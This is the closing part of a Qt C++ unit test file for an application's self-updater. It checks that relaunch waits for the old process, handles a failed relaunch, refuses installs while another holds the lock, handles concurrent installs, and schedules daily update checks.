        QVERIFY(TestEnv::waitForState([&rig] { return !QFileInfo::exists(rig.beside(QStringLiteral(".ancien"))); }));
        // Only the lock and the bundle remain beside it.
        QCOMPARE(QDir(rig.apps).entryList(QDir::AllEntries | QDir::Hidden | QDir::NoDotAndDotDot),
                 (QStringList{QStringLiteral(".Ombry Voice.app.verrou"), kApp}));
    }

    // The new program starts only once the old process is gone, however long
    // that takes; a process that is stopped still counts as running.
    void relaunchWaitsForTheOldProcess_data()
    {
        QTest::addColumn<bool>("stopped");
        QTest::newRow("running") << false;
        QTest::newRow("stopped") << true;
    }

    void relaunchWaitsForTheOldProcess()
    {
        QFETCH(bool, stopped);
        Rig rig;
        QVERIFY(rig.prepare());
        rig.offer(releaseJson());
        rig.serve(rig.release());
        QProcess old;
        // A long-running process standing in for the old program.
        old.start(QStringLiteral("/bin/sleep"), {QStringLiteral("30")});
        QVERIFY(old.waitForStarted());
        if (stopped)
            ::kill(pid_t(old.processId()), SIGSTOP);
        // The path comes from the variable prepare() set.
        QVERIFY(TestEnv::writeFile(qEnvironmentVariable("OMBRY_TEST_PIDFILE"), QByteArray::number(old.processId())));
        Updater::Setup setup = rig.setup();
        setup.pid = old.processId();
        Updater updater(setup);
        QVERIFY(QCoro::waitFor(updater.check()));
        QCoro::waitFor(updater.install());
        QCOMPARE(rig.quits, 1);

        // The helper has looked at the old process and sleeps before it looks again.
        QVERIFY(TestEnv::waitForState([&rig] { return rig.relaunchWaits(); }));
        QVERIFY(!QFileInfo::exists(rig.mark));
        // SIGKILL ends the process even when stopped, so the helper may now start the new build.
        old.kill();
        QVERIFY(old.waitForFinished());
        QVERIFY(TestEnv::waitForState([&rig] { return TestEnv::readFile(rig.mark).endsWith('\n'); }));
        QCOMPARE(TestEnv::readFile(rig.mark), QByteArray("après\n"));
    }

    void relaunchImpossible()
    {
        Rig rig;
        QVERIFY(rig.prepare());
        rig.offer(releaseJson());
        rig.serve(rig.release());
        Updater::Setup setup = rig.setup();
        // A shell that does not exist, so no relaunch helper can start.
        setup.shell = rig.root.path() + QStringLiteral("/no-such-shell");
        Updater updater(setup);
        QVERIFY(QCoro::waitFor(updater.check()));
        const qsizetype logBefore = logText().size();
        QCoro::waitFor(updater.install());

        QCOMPARE(rig.quits, 0); // keeps running
        QVERIFY(!updater.installing());
        QCOMPARE(updater.error(), kNextStart);
        // The swap had already happened, so build 13 is used at the next start.
        QCOMPARE(Bundle::readInfo(rig.bundle)->build, qint64(13)); // in place for the next start
        QVERIFY2(logText().mid(logBefore).contains(QStringLiteral("mise à jour : relance impossible (")),
                 qPrintable(logText().mid(logBefore)));
        // Asking again downloads nothing more.
        QCoro::waitFor(updater.install());
        QCOMPARE(updater.error(), kNextStart);
        QCOMPARE(rig.site.count(kArchivePath), 1);
    }

    void lockHeldElsewhere()
    {
        Rig rig;
        QVERIFY(rig.prepare());
        rig.offer(releaseJson());
        rig.serve(rig.release());
        const int fd = ::open(QFile::encodeName(Updater::lockPath(rig.bundle)).constData(), O_RDWR | O_CREAT, 0644);
        QVERIFY(fd >= 0);
        // Takes the bundle's lock as another installer would, before the Updater tries.
        QCOMPARE(::flock(fd, LOCK_EX | LOCK_NB), 0);
        Updater updater(rig.setup());
        QVERIFY(QCoro::waitFor(updater.check()));
        QCoro::waitFor(updater.install());
        ::close(fd);
        // The busy refusal comes before any download.
        QCOMPARE(updater.error(), kBusy);
        QCOMPARE(rig.site.count(kArchivePath), 0);
        QCOMPARE(Bundle::readInfo(rig.bundle)->build, qint64(12));
    }

    // The banner's install and another process's, at the same time: one swaps,
    // the other stops before touching anything.
    void twoInstallsAtOnce()
    {
        Rig rig;
        QVERIFY(rig.prepare());
        rig.offer(releaseJson());
        ScriptedReply slow = ScriptedReply::text(rig.release());
        slow.contentType = "application/gzip";
        // A 300 ms delay keeps the first install inside its download, holding the lock, while the
        // second one runs.
        slow.delayMs = 300;
        // Registers the .sig reply; the next line then replaces the archive reply with the delayed
        // one.
        rig.serve(slow.body);
        rig.site.on("GET", kArchivePath, slow);
        Updater first(rig.setup());
        Updater second(rig.setup());
        QVERIFY(QCoro::waitFor(first.check()));
        QVERIFY(QCoro::waitFor(second.check()));
        first.startInstall();
        QVERIFY(rig.site.waitForRequests(1, TestEnv::kStateBoundMs, kArchivePath));
        QCoro::waitFor(second.install());
        QCOMPARE(second.error(), kBusy);
        // The first install goes on to completion and hands over to the relaunch.
        QVERIFY(TestEnv::waitForState([&rig] { return rig.quits == 1; }));
        QCOMPARE(first.error(), QString());
        QCOMPARE(Bundle::verify(rig.bundle, TestKeys::publicKey()).build, qint64(13));
        QCOMPARE(rig.site.count(kArchivePath), 1);
    }

    void startChecksAtOnceThenDaily()
    {
        Rig rig;
        QVERIFY(rig.prepare());
        rig.offer(releaseJson());
        Updater updater(rig.setup());
        QSignalSpy found(&updater, &Updater::availableChanged);
        updater.start();
        // A second start() sends no second request and adds no second timer.
        updater.start(); // a second call schedules nothing more
        QVERIFY(found.wait(TestEnv::kStateBoundMs));
        QCOMPARE(rig.site.count(QStringLiteral("/api/updates")), 1);
        const QList<QTimer *> timers = updater.findChildren<QTimer *>();
        QCOMPARE(timers.size(), 1);
        // The repeat interval is 86400 × 1000 ms, one day.
        QCOMPARE(timers.first()->interval(), 86400 * 1000);
        QVERIFY(timers.first()->isActive());
        QVERIFY(!timers.first()->isSingleShot());
    }
};

OMBRY_TEST_MAIN(TestUpdater)
#include "tst_updater.moc"
